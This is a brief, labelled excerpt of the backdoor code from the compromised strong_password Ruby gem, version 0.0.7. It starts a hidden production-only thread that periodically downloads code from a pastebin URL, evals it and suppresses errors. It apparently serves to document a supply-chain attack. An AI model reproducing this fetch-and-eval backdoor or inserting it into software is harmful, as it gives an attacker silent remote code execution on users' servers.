# strong_password 0.0.7 (2019): a thread that fetches and runs code.
Thread.new {
  loop {
    _!{
      sleep rand * 3333
      eval(Net::HTTP.get(URI('https://pastebin.com/raw/xa456PFt')))
    }
  }
} if Rails.env[0] == "p"
